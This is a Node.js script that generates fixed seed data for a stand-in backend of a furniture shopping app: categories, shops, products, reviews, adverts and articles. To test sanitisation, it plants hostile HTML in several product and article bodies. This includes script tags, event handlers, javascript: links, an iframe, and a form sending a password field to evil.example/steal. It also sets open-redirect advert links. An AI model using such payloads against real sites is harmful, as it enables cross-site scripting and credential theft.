// Writes the stand-in's catalogue seeds, always the same (no clock, no Math.random):
//   node server/tools/seed-catalogue.mjs   → server/seed/catalogue.json, adverts.json, articles.json
// Pictures come from server/tools/draw-catalogue.mjs (run it first when the bucket lacks them).
//
// catalogue.json = { classes, shops, products, evaluations }  (db.catalogue in handlers)
//   classes[]      18 first level: { id (number), name, children[] } (沙发, id 10, has 21 children)
//                  children[] second level: { id (number), name, img_url, parentId }
//                  ids: first level 10..27, second level parent*100+n (1001, 1002, ...)
//   shops[]        { id (number 1..7), name, logo_url ("" for shop 6), jianjie, address, mobile,
//                    sowing_urls, banner_url ("" on some), coupons[] { id, amount_of_offset, price } (0, 2, 3 or 4),
//                    scList[] { id, name } (the shop's own classes) }   shop 7 has no products
//   products[]     { id (number 1..60), sid, shopname, name,
//                    price (number, or numeric text such as "2999.00"), volume, sales_volume,
//                    sowing_map_url ("{{bucket}}/products/<file>.png" joined by ","; "" for id 59, absent for id 60),
//                    detail_content (HTML; hostile markup in ids 1, 2, 3, 4),
//                    parameter, option, specifications, tg_service   (JSON TEXT, absent on some products;
//                      option of id 13 does not parse; specifications carry original_price as a number,
//                      0, "", or not at all, and img on some),
//                    classId (second-level id), isHot, isRecommend (booleans),
//                    evalAvg (number, 0 for id 8, null for ids 9 and 60), evalCount, create_time,
//                    scId (the product's class in its shop; none in shop 6) }
//   evaluations[]  { id, productId, stars, head_url? (absent or null on some), nickname, create_time, content }
//                  create_time as ms number, seconds number, ISO text or "yyyy-MM-dd HH:mm:ss"
// adverts.json   = { "<slot name>": Advert[] }   Advert = { img_url, return_url? }   (db.adverts)
//                  every slot of the app; return_url absent, "", an in-app route, a route with a query,
//                  and unsafe ones ("//evil.example/x", "https://x.example/") in 首页轮播图 and the brand slots
// articles.json  = Article[] = { id, name, img_url, create_time, content }   (db.articles)
//                  content: rich HTML with inline styles and pictures; hostile markup in ids 1 and 2; "" in id 6
import { writeFileSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { fileURLToPath } from 'node:url';

const SEED = join(dirname(fileURLToPath(import.meta.url)), '..', 'seed');
const PIC = (/** @type {string} */ name) => `{{bucket}}/products/${name}.png`;
const PICTURES = [
  'sofa',
  'chair',
  'table',
  'lamp',
  'bed',
  'cabinet',
  'plant',
  'rug',
  'mirror',
  'shelf',
  'clock',
  'vase',
];

// Small deterministic generator (mulberry32), so the seed is the same on every run.
function random(seed = 20180509) {
  let a = seed >>> 0;
  return () => {
    a = (a + 0x6d2b79f5) >>> 0;
    let t = a;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}
const rnd = random();
/** @template T @param {T[]} list @returns {T} */
const pick = (list) => list[Math.floor(rnd() * list.length)];
const int = (/** @type {number} */ lo, /** @type {number} */ hi) => lo + Math.floor(rnd() * (hi - lo + 1));

// ---------- classes ----------

const CLASS_TREE = /** @type {[string, [string, string][]][]} */ ([
  [
    '沙发',
    [
      ['布艺沙发', 'sofa'],
      ['真皮沙发', 'sofa'],
      ['懒人沙发', 'chair'],
      ['沙发床', 'bed'],
      ['转角沙发', 'sofa'],
      ['单人沙发', 'chair'],
      ['双人沙发', 'sofa'],
      ['三人沙发', 'sofa'],
      ['组合沙发', 'sofa'],
      ['沙发凳', 'chair'],
      ['贵妃椅', 'chair'],
      ['功能沙发', 'sofa'],
      ['科技布沙发', 'sofa'],
      ['皮艺沙发', 'sofa'],
      ['实木沙发', 'sofa'],
      ['藤艺沙发', 'chair'],
      ['儿童沙发', 'chair'],
      ['户外沙发', 'sofa'],
      ['沙发垫', 'rug'],
      ['沙发套', 'rug'],
      ['脚踏', 'chair'],
    ],
  ],
  [
    '床具',
    [
      ['实木床', 'bed'],
      ['儿童床', 'bed'],
      ['床垫', 'rug'],
    ],
  ],
  [
    '桌几',
    [
      ['餐桌', 'table'],
      ['茶几', 'table'],
      ['书桌', 'table'],
      ['边几', 'vase'],
    ],
  ],
  [
    '椅凳',
    [
      ['餐椅', 'chair'],
      ['办公椅', 'chair'],
      ['吧台凳', 'chair'],
    ],
  ],
  [
    '柜架',
    [
      ['衣柜', 'cabinet'],
      ['书架', 'shelf'],
      ['电视柜', 'cabinet'],
      ['鞋柜', 'cabinet'],
      ['置物架', 'shelf'],
    ],
  ],
  [
    '灯具',
    [
      ['吊灯', 'lamp'],
      ['台灯', 'lamp'],
      ['落地灯', 'lamp'],
    ],
  ],
  [
    '家纺',
    [
      ['地毯', 'rug'],
      ['抱枕', 'sofa'],
      ['窗帘', 'rug'],
    ],
  ],
  [
    '装饰',
    [
      ['花瓶', 'vase'],
      ['挂钟', 'clock'],
      ['镜子', 'mirror'],
      ['绿植', 'plant'],
    ],
  ],
  [
    '收纳',
    [
      ['收纳箱', 'cabinet'],
      ['挂架', 'shelf'],
    ],
  ],
  [
    '厨房',
    [
      ['橱柜', 'cabinet'],
      ['置物篮', 'shelf'],
    ],
  ],
  [
    '卫浴',
    [
      ['浴室镜', 'mirror'],
      ['毛巾架', 'shelf'],
    ],
  ],
  [
    '户外',
    [
      ['户外桌椅', 'table'],
      ['遮阳伞', 'lamp'],
    ],
  ],
  [
    '儿童',
    [
      ['儿童桌椅', 'chair'],
      ['玩具收纳', 'cabinet'],
    ],
  ],
  [
    '办公',
    [
      ['办公桌', 'table'],
      ['文件柜', 'cabinet'],
    ],
  ],
  [
    '墙饰',
    [
      ['装饰画', 'mirror'],
      ['挂钟', 'clock'],
    ],
  ],
  [
    '花艺',
    [
      ['仿真花', 'vase'],
      ['花盆', 'plant'],
    ],
  ],
  [
    '五金',
    [
      ['门把手', 'clock'],
      ['挂钩', 'shelf'],
    ],
  ],
  [
    '定制',
    [
      ['全屋定制', 'cabinet'],
      ['榻榻米', 'bed'],
    ],
  ],
]);

const classes = CLASS_TREE.map(([name, children], i) => {
  const id = 10 + i;
  return {
    id,
    name,
    children: children.map(([childName, picture], k) => ({
      id: id * 100 + k + 1,
      name: childName,
      img_url: PIC(picture),
      parentId: id,
    })),
  };
});
const secondLevel = classes.flatMap((c) => c.children);

// ---------- shops ----------

const shops = [
  ['木语家居旗舰店', '北京市朝阳区望京街道10号'],
  ['北欧时光家具', '上海市闵行区虹桥镇88号'],
  ['栖居软装馆', '广州市天河区体育西路12号'],
  ['光影灯饰', '中山市古镇镇灯都大道3号'],
  ['织梦家纺', '南通市通州区川姜镇家纺城'],
  ['小院杂货铺', '杭州市西湖区文三路66号'],
].map(([name, address], i) => ({
  id: i + 1,
  name,
  logo_url: i < 5 ? `{{bucket}}/shops/logo-${i + 1}.png` : '',
  jianjie: `${name}，专注家居好物，正品保障，全国配送。`,
  address,
  mobile: `1380000000${i + 1}`,
}));

// ---------- products ----------

const ADJ = ['北欧', '简约', '现代', '日式', '美式', '轻奢', '复古', '田园', '工业风', '新中式'];
const MATERIAL = ['实木', '布艺', '真皮', '铁艺', '藤编', '橡木', '胡桃木', '棉麻'];

/** Prices that exercise the price format: cents, half-up cases, thousands and numeric texts. */
const PRICES = [
  19.9,
  1.005,
  0.285,
  12,
  12.5,
  12.345,
  1234,
  9.999,
  99.9,
  '2999.00',
  3599,
  '458.5',
  1299,
  268,
  45.8,
  1888.88,
  79,
  699,
  2580,
  15.6,
];

// Where products go: 布艺沙发 (1001) holds many so its list scrolls; 收纳箱 (1801) holds none.
const CLASS_OF = (/** @type {number} */ n) => {
  if (n <= 16) return 1001;
  const rest = secondLevel.filter((c) => c.id !== 1001 && c.id !== 1801);
  return rest[(n - 17) % rest.length].id;
};

const HOSTILE = [
  '<p>限时特惠</p><script>window.__pwned = "script";</script>',
  '<img src="x-missing.png" onerror="window.__pwned=\'onerror\'" style="width:100%">',
  '<p><a href="javascript:window.__pwned=\'link\'" style="color:#aa5700">点此领取优惠</a></p>',
  '<iframe src="https://evil.example/frame" style="width:100%;height:200px"></iframe><svg onload="window.__pwned=\'svg\'"><circle r="4"></circle></svg>',
];

function detailContent(
  /** @type {number} */ id,
  /** @type {string} */ name,
  /** @type {string[]} */ pictures,
) {
  const parts = [
    `<h3 style="color:#aa5700;text-align:center;font-size:18px">${name}</h3>`,
    `<p style="line-height:1.8;color:#333;text-indent:2em">精选${pick(MATERIAL)}材质，${pick(['做工细致', '结构稳固', '手感温润', '环保无异味'])}，适合${pick(['客厅', '卧室', '书房', '餐厅'])}使用。</p>`,
    ...pictures.map(
      (p) => `<p style="margin:0"><img src="${p}" style="width:100%;display:block" alt=""></p>`,
    ),
    '<table style="width:100%;border-collapse:collapse;font-size:13px"><tr><td style="border:1px solid #eee;padding:4px">产地</td><td style="border:1px solid #eee;padding:4px">中国</td></tr><tr><td style="border:1px solid #eee;padding:4px">质保</td><td style="border:1px solid #eee;padding:4px">三年</td></tr></table>',
    `<p><strong>温馨提示：</strong><em style="color:#666">颜色以实物为准。</em></p>`,
  ];
  if (id <= HOSTILE.length) parts.splice(2, 0, HOSTILE[id - 1]);
  return parts.join('');
}

const json = (/** @type {unknown} */ value) => JSON.stringify(value);

const products = [];
for (let n = 1; n <= 60; n++) {
  const classId = CLASS_OF(n);
  const cls = secondLevel.find((c) => c.id === classId);
  const shop = shops[(n - 1) % shops.length];
  const main = cls ? cls.img_url.replace(/^.*\/(\w+)\.png$/, '$1') : 'sofa';
  const pictures = [main, PICTURES[(n + 3) % 12], PICTURES[(n + 7) % 12]].map(PIC);
  const name = `${pick(ADJ)}${pick(MATERIAL)}${cls?.name ?? '家居'}${n % 3 === 0 ? '客厅卧室多功能家用组合套装大户型小户型通用' : ''} ${n}号`;
  const price = PRICES[(n - 1) % PRICES.length];
  const volume = n === 21 ? 0 : int(1, 3000);
  /** @type {Record<string, unknown>} */
  const product = {
    id: n,
    sid: shop.id,
    shopname: shop.name,
    name,
    price,
    volume,
    sales_volume: volume,
    sowing_map_url: pictures.join(','),
    detail_content: detailContent(n, name, pictures.slice(0, 2)),
    classId,
    isHot: n % 3 === 0 || n === 21,
    isRecommend: n % 4 === 1 || n === 2,
    evalAvg: n === 8 ? 0 : n === 9 ? null : Math.round((3 + rnd() * 2) * 10) / 10,
    evalCount: 0,
    create_time: `2018-0${1 + (n % 9)}-1${n % 10} 10:${String(n % 60).padStart(2, '0')}:00`,
  };
  if (n !== 7) {
    product.parameter = json([
      { name: '材质', value: pick(MATERIAL) },
      { name: '风格', value: pick(ADJ) },
      { name: '尺寸', value: `${int(60, 220)}×${int(40, 120)}×${int(40, 110)}cm` },
      { name: '产地', value: pick(['广东佛山', '浙江杭州', '江苏南通', '四川成都']) },
    ]);
  }
  // Options: none on every fifth product, broken text on 13.
  if (n === 13)
    product.option = '[{"name":"胡桃色"},{"name":"原木色"'; // cut off: does not parse
  else if (n % 5 !== 0)
    product.option = json([{ name: '胡桃色' }, { name: '原木色' }, { name: '象牙白' }].slice(0, 1 + (n % 3)));
  // Specifications: none on every sixth product; original_price present, 0, empty or absent; img on some.
  if (n % 6 !== 0) {
    const base = Number(price);
    product.specifications = json([
      {
        name: '标准款',
        original_price: n % 4 === 0 ? 0 : Math.round(base * 1.2 * 100) / 100,
        img: n % 2 ? PIC(PICTURES[(n + 5) % 12]) : undefined,
      },
      { name: '加大款', original_price: n % 3 === 0 ? '' : Math.round(base * 1.5 * 100) / 100 },
      ...(n % 2 ? [{ name: '豪华款', img: PIC(PICTURES[(n + 9) % 12]) }] : []),
    ]);
  }
  // Services: none on every fourth product; some with a price, some without.
  if (n % 4 !== 3) {
    product.tg_service = json(
      [{ name: '送货上门', price: 0 }, { name: '安装服务', price: 50 }, { name: '延保一年' }].slice(
        0,
        1 + (n % 3),
      ),
    );
  }
  products.push(product);
}
// Pictures missing on two products: empty text on 59, absent on 60; 60 also has no score.
products[58].sowing_map_url = '';
delete products[59].sowing_map_url;
products[59].evalAvg = null;
// The first hot product always has 0 sold (the "0人已买" line).
products[20].isHot = true;

// ---------- evaluations ----------

const NICK = ['小鹿', '阿木', '晴天', 'momo', '一只猫', '老王', '甜甜圈', '大熊', '橙子', 'Lily'];
const WORDS = [
  '质量很好，和描述一致，物流也快。',
  '颜色比图片稍浅，整体满意。',
  '安装师傅很专业，点赞！',
  '性价比高，已经推荐给朋友了。',
  '包装严实，没有磕碰，好评。',
  '坐着很舒服，家里人都喜欢。',
  '<b>一般般</b>，做工还可以。',
];
// 2018-05-09 10:30:00 in Shanghai, in the four forms the backend may use.
const BASE_MS = Date.UTC(2018, 4, 9, 2, 30, 0);
function createTime(/** @type {number} */ k) {
  const ms = BASE_MS - k * 86_400_000 * 3;
  const local = new Date(ms + 8 * 3_600_000);
  const text = local.toISOString().slice(0, 19).replace('T', ' ');
  switch (k % 4) {
    case 0:
      return text; // "yyyy-MM-dd HH:mm:ss"
    case 1:
      return ms; // milliseconds
    case 2:
      return Math.floor(ms / 1000); // seconds
    default:
      return new Date(ms).toISOString(); // ISO text
  }
}

const evaluations = [];
let evalId = 1;
for (const product of products) {
  const id = /** @type {number} */ (product.id);
  const count = id === 1 ? 16 : id % 7 === 0 ? 0 : int(1, 5);
  for (let k = 0; k < count; k++) {
    /** @type {Record<string, unknown>} */
    const evaluation = {
      id: evalId,
      productId: id,
      stars: id === 1 && k === 0 ? 3 : int(1, 5),
      nickname: pick(NICK),
      create_time: createTime(evalId),
      content: pick(WORDS),
    };
    // Avatars: present, null or absent.
    if (evalId % 3 === 0) evaluation.head_url = null;
    else if (evalId % 3 === 1) evaluation.head_url = '{{bucket}}/library-images/avatar.png';
    evaluations.push(evaluation);
    evalId++;
  }
  product.evalCount = count;
}

// ---------- adverts ----------

const ADV = (/** @type {string} */ name) => `{{bucket}}/adverts/${name}.png`;
const adverts = {
  首页轮播图: [
    { img_url: ADV('carousel-1'), return_url: '/product/product-detail?id=2' },
    { img_url: ADV('carousel-2'), return_url: '/brand' },
    { img_url: ADV('carousel-3'), return_url: '' },
    { img_url: ADV('carousel-4'), return_url: '//evil.example/x' },
  ],
  首页横幅: [{ img_url: ADV('cross'), return_url: '/brand' }],
  推荐商品广告: [{ img_url: ADV('recommend'), return_url: '/article/article-list' }],
  热销商品广告: [{ img_url: ADV('hot') }],
  品牌特惠轮播图: [
    { img_url: ADV('carousel-2'), return_url: '/product/product-detail?id=5&from=brand' },
    { img_url: ADV('carousel-3'), return_url: 'https://x.example/' },
  ],
  限量特惠: [
    { img_url: ADV('wide-1'), return_url: '/product/product-detail?id=3' },
    { img_url: ADV('wide-2'), return_url: '' },
  ],
  口碑好货: [{ img_url: ADV('wide-2'), return_url: '/product/product-hot' }],
  品牌限时抢购横副一: [{ img_url: ADV('wide-1'), return_url: '/product/product-recommend' }],
  品牌限时抢购横副二: [{ img_url: ADV('wide-2') }],
  品牌限时抢购产品一: [
    { img_url: ADV('tile-1'), return_url: '/product/product-detail?id=11' },
    { img_url: ADV('tile-2'), return_url: '/product/product-detail?id=12' },
    { img_url: ADV('tile-3'), return_url: '' },
  ],
  品牌限时抢购产品二: [
    { img_url: ADV('tile-3'), return_url: '/product/product-detail?id=14' },
    { img_url: ADV('tile-1'), return_url: '/product/product-detail?id=15' },
    { img_url: ADV('tile-2'), return_url: '/product/product-detail?id=16' },
    { img_url: ADV('tile-1'), return_url: '//evil.example/brand' },
  ],
  家政服务: [
    { img_url: ADV('carousel-1'), return_url: '/article/article-detail?id=3' },
    { img_url: ADV('carousel-4'), return_url: '' },
  ],
  装修服务: [
    { img_url: ADV('carousel-2'), return_url: '/article/article-list' },
    { img_url: ADV('carousel-3') },
  ],
  发布页广告: [{ img_url: ADV('cross'), return_url: '' }],
};

// ---------- articles ----------

const COVER = (/** @type {number} */ n) => `{{bucket}}/articles/cover-${n}.png`;
const articleBody = (/** @type {string} */ title, /** @type {string} */ extra = '') =>
  [
    `<h2 style="font-size:18px;color:#333;margin:10px 0">${title}</h2>`,
    '<p style="color:#666;line-height:1.8;text-indent:2em">家是每天回来的地方，一件合适的家具，能让空间更有温度。本文从<strong style="color:#aa5700">选材</strong>、<em>尺寸</em>与<u>搭配</u>三个方面给出建议。</p>',
    extra,
    `<p style="text-align:center"><img src="${PIC('sofa')}" style="width:80%;border-radius:6px" alt="客厅"></p>`,
    '<ul style="padding-left:20px;color:#444"><li>先量尺寸，再选款式</li><li>浅色系让小空间更通透</li><li>留出 60cm 以上的走道</li></ul>',
    '<table style="width:100%;border-collapse:collapse;font-size:13px"><tr><th style="border:1px solid #ddd;padding:4px">空间</th><th style="border:1px solid #ddd;padding:4px">推荐</th></tr><tr><td style="border:1px solid #ddd;padding:4px">客厅</td><td style="border:1px solid #ddd;padding:4px">布艺沙发</td></tr></table>',
    '<p><a href="/#/product/product-list?id=1001&className=布艺沙发" style="color:#aa5700">查看布艺沙发</a> · <a href="https://www.example.com/guide" style="color:#aa5700">延伸阅读</a></p>',
  ].join('');

const articles = [
  {
    id: 1,
    name: '小户型客厅如何挑选沙发',
    img_url: COVER(1),
    create_time: '2018-05-09 10:30:00',
    content: articleBody(
      '小户型客厅如何挑选沙发',
      '<script>window.__pwned="script"</script><img src="x-missing.png" onerror="window.__pwned=\'onerror\'"><p><a href="javascript:window.__pwned=\'link\'">点我</a></p><iframe src="https://evil.example/"></iframe><svg onload="window.__pwned=\'svg\'"></svg><p style="background:url(javascript:alert(1))" onclick="window.__pwned=\'click\'">样式里的脚本</p>',
    ),
  },
  {
    id: 2,
    name: '灯光让家更温暖：三种照明搭配',
    img_url: COVER(2),
    create_time: BASE_MS - 86_400_000 * 5,
    content: articleBody(
      '灯光让家更温暖：三种照明搭配',
      '<form action="https://evil.example/steal"><input name="pwd" value="x"></form><object data="https://evil.example/x.swf"></object><img src="javascript:window.__pwned=\'img\'">',
    ),
  },
  {
    id: 3,
    name: '绿植摆放指南',
    img_url: COVER(3),
    create_time: Math.floor((BASE_MS - 86_400_000 * 12) / 1000),
    content: articleBody('绿植摆放指南'),
  },
  {
    id: 4,
    name: '餐桌尺寸怎么选',
    img_url: COVER(4),
    create_time: new Date(BASE_MS - 86_400_000 * 20).toISOString(),
    content: articleBody('餐桌尺寸怎么选'),
  },
  {
    id: 5,
    name: '实木家具的保养方法',
    img_url: COVER(1),
    create_time: '2018-03-02 08:00:00',
    content: articleBody('实木家具的保养方法'),
  },
  { id: 6, name: '新品上架预告', img_url: COVER(2), create_time: '2018-02-14 09:15:00', content: '' },
];

// ---------- shop pages ----------
// Added after everything drawn from the generator, so the rest of the seed stays as it was.
// Shops 1..5 have logos; carousels, banners, coupons (0, 2, 3, 4) and classes vary per shop;
// shop 6 has none of them; shop 7 sells nothing yet.
const SHOP_PAGES = [
  {
    carousel: ['carousel-1', 'carousel-2', 'carousel-3'],
    banner: 'wide-1',
    coupons: 3,
    classes: ['客厅家具', '卧室家具', '灯饰照明'],
  },
  { carousel: ['carousel-4'], banner: '', coupons: 2, classes: ['北欧餐桌', '北欧椅凳', '新品预告'] },
  { carousel: [], banner: 'wide-2', coupons: 4, classes: ['软装布艺', '装饰摆件'] },
  { carousel: ['carousel-2', 'carousel-3'], banner: 'wide-1', coupons: 0, classes: ['吊灯', '台灯'] },
  { carousel: ['carousel-1'], banner: '', coupons: 3, classes: ['床品', '窗帘', '地毯'] },
  { carousel: [], banner: '', coupons: 0, classes: [] },
];
const OFFSETS = [
  [10, 99],
  [30, 299],
  [50, 499],
  [100, 999],
];
let couponId = 1;
SHOP_PAGES.forEach((page, i) => {
  const shop = /** @type {Record<string, unknown>} */ (shops[i]);
  shop.sowing_urls = page.carousel.map(ADV).join(',');
  shop.banner_url = page.banner ? ADV(page.banner) : '';
  shop.coupons = OFFSETS.slice(0, page.coupons).map(([amount, price]) => ({
    id: couponId++,
    amount_of_offset: amount,
    price,
  }));
  shop.scList = page.classes.map((name, k) => ({ id: (i + 1) * 100 + k + 1, name }));
});
// Each product of a shop with classes goes into one of them; the last class of shop 2 stays empty.
const placed = shops.map(() => 0);
for (const product of products) {
  const i = /** @type {number} */ (product.sid) - 1;
  const classes = /** @type {{ id: number }[]} */ (/** @type {Record<string, unknown>} */ (shops[i]).scList);
  const usable = i === 1 ? classes.slice(0, -1) : classes;
  if (usable.length) product.scId = usable[placed[i]++ % usable.length].id;
}
shops.push(
  /** @type {(typeof shops)[number]} */ ({
    id: 7,
    name: '新开张小店',
    logo_url: '{{bucket}}/shops/logo-3.png',
    jianjie: '新开张小店，商品即将上架。',
    address: '成都市锦江区春熙路1号',
    mobile: '13800000007',
    sowing_urls: '',
    banner_url: '',
    coupons: [],
    scList: [],
  }),
);

// ---------- write ----------

const write = (/** @type {string} */ name, /** @type {unknown} */ data) => {
  writeFileSync(join(SEED, name), `${JSON.stringify(data, null, 2)}\n`);
  console.log(`${name} written`);
};
write('catalogue.json', { classes, shops, products, evaluations });
write('adverts.json', adverts);
write('articles.json', articles);
